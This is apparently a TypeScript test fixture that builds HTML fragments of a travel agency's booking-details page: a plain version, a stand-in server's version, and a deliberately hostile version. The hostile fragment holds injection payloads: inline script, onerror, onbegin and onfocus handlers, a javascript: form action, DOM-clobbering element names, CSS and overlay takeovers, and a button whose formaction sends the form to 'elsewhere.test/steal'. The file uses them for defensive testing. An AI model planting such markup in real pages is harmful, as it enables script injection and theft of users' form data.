/**
 * Booking details fragments, each followed by "|||" and the payment notice text: written from the
 * descriptions alone, the stand-in's own, and a hostile one. The descriptions name the parts
 * (`cellbtn`, `overTall`, `overtitle`, `note`, `upstatus`, `infobox`, `downmark`, `icon-cross`,
 * `ac`, the form `info`, the reply area `message`) and nothing about their attributes, wrappers or
 * order: the Parts-only fragment leaves the overlay, the hint and the reply without `hidden`, puts
 * the buttons straight into the booking, one close mark as a bare glyph inside the title and one
 * below the form, and field names of the agency's choosing.
 */
import { propertyFieldPairs, propertyFields } from './field-names';

export const paymentNoticeText = 'Please tell us how you paid USD 138 for booking 12.';

export const actionLabels = ['Payment Notice', 'Change Booking', 'Cancel Booking', 'Contact Us'] as const;

/** The fields the Parts-only form sends besides the message, in order, after `comments`. */
export const partsOnlyFormFields = (status: string, names?: readonly string[]): Array<[string, string]> => [
  ['comments', ''],
  ['status', status],
  ['orders_id', '12'],
  ...propertyFieldPairs(names),
  ['notify', 'on'],
];

export function partsOnlyDetails(labels: readonly string[] = actionLabels, names?: readonly string[]): string {
  return [
    '<div id="message">Your last message was received.</div>',
    '<div class="cadre"><div class="cup"><div class="cupsub"><div class="cell">Booking 12</div></div></div></div>',
    ...labels.map(
      (label, at) => `<a class="cellbtn" href="javascript:void(0)" onclick="showOver(${String(at)})">${label}</a>`,
    ),
    '<div id="overTall">',
    '<div id="overtitle"><b>Notice</b><i class="icon-cross"></i></div>',
    '<div id="note"></div>',
    '<form name="info" id="info" method="post" action="account_history_info.php?action=update">',
    '<textarea id="infobox" name="comments"></textarea>',
    '<div class="downmark">Please input your message.</div>',
    '<input type="hidden" id="upstatus" name="status" value="0">',
    '<input type="hidden" name="orders_id" value="12">',
    propertyFields(names),
    '<input type="checkbox" name="notify" value="on" checked>',
    '<input type="button" id="ac" value="Submit">',
    '</form>',
    '<span class="icon-cross">Close</span>',
    '</div>',
  ].join('');
}

/**
 * The stand-in's details of booking 12 (in progress, four buttons), as it answers them (a contract
 * test keeps the two the same).
 */
export const standInDetails = (): string =>
  [
    '<div id="message" hidden></div>',
    '<div class="cadre">',
    '<a class="cup" href="/account_history_info_mob.php?order_id=12">',
    '<div class="cupsub">',
    '<div class="cell">Booking ID</div>',
    '<div class="cell"><b>12</b></div></div>',
    '<div class="cupsub">',
    '<div class="cell">Booked</div>',
    '<div class="cell"><b>2027-03-01</b></div></div>',
    '<div class="cupsub">',
    '<div class="cell">Total</div>',
    '<div class="cell"><b>USD 138</b></div></div></a>',
    '<div class="cdown">',
    '<span class="cdownsub">Flight 12</span>',
    '<span class="cdownsub onprocess">On Process</span></div></div>',
    '<p>Status: <b>On Process</b></p>',
    '<table class="order-lines"><thead><tr><th>Item</th><th>Price</th></tr></thead><tbody><tr><td><b>Flight 12</b><br>Beijing - Shanghai</td><td>USD 138</td></tr></tbody></table>',
    '<p>Total: <b>USD 138</b></p>',
    '<p>Payment Method: <b>Bank Transfer</b></p>',
    '<h2>Notices</h2>',
    '<p class="notices-none">No notices yet.</p>',
    '<div class="cellbtns">',
    '<button type="button" class="cellbtn">Payment Notice</button>',
    '<button type="button" class="cellbtn">Change Booking</button>',
    '<button type="button" class="cellbtn">Cancel Booking</button>',
    '<a class="cellbtn" href="mailto:service@lotusway.test?subject=Booking%2012">Contact Us</a></div>',
    '<div id="overTall" hidden>',
    '<div class="overbox">',
    '<div id="overtitle">',
    '<span></span>',
    '<button type="button" class="icon-cross" aria-label="Close"></button></div>',
    '<p id="note"></p>',
    '<form id="info" name="info" method="post">',
    '<textarea id="infobox" name="comments" rows="5" maxlength="2000" aria-label="Your message"></textarea>',
    '<p class="downmark" hidden>Please write your message first.</p>',
    '<input type="hidden" id="upstatus" name="status" value="">',
    '<label class="notify">',
    '<input type="checkbox" name="notify" value="on" checked> E-mail me a copy</label>',
    '<button type="button" id="ac">Send</button></form></div></div>',
  ].join('');

/** The Parts-only details with everything that must not run, restyle or take over around them. */
export function hostileDetails(names?: readonly string[]): string {
  return [
    '<script>window.markupRan = 1</script>',
    '<style>#overTall { display: block !important } .cellbtn { pointer-events: none }</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.5)">cover</div>',
    '<img src="x:none" onerror="window.markupRan = 2" name="querySelector">',
    '<img src="x:none" id="createElement">',
    '<svg><animate onbegin="window.markupRan = 3" attributeName="x" dur="1s"/></svg>',
    partsOnlyDetails(actionLabels, names)
      .replace('<textarea id="infobox"', '<textarea onfocus="window.markupRan = 4" id="infobox"')
      .replace('action="account_history_info.php?action=update"', 'action="javascript:window.markupRan = 5"')
      .replace(
        '<input type="button" id="ac"',
        '<button formaction="https://elsewhere.test/steal" formmethod="get" id="ac2" name="ac2">Go</button><input type="button" id="ac"',
      ),
  ].join('');
}

export const withNotice = (fragment: string): string => `${fragment}|||${paymentNoticeText}`;
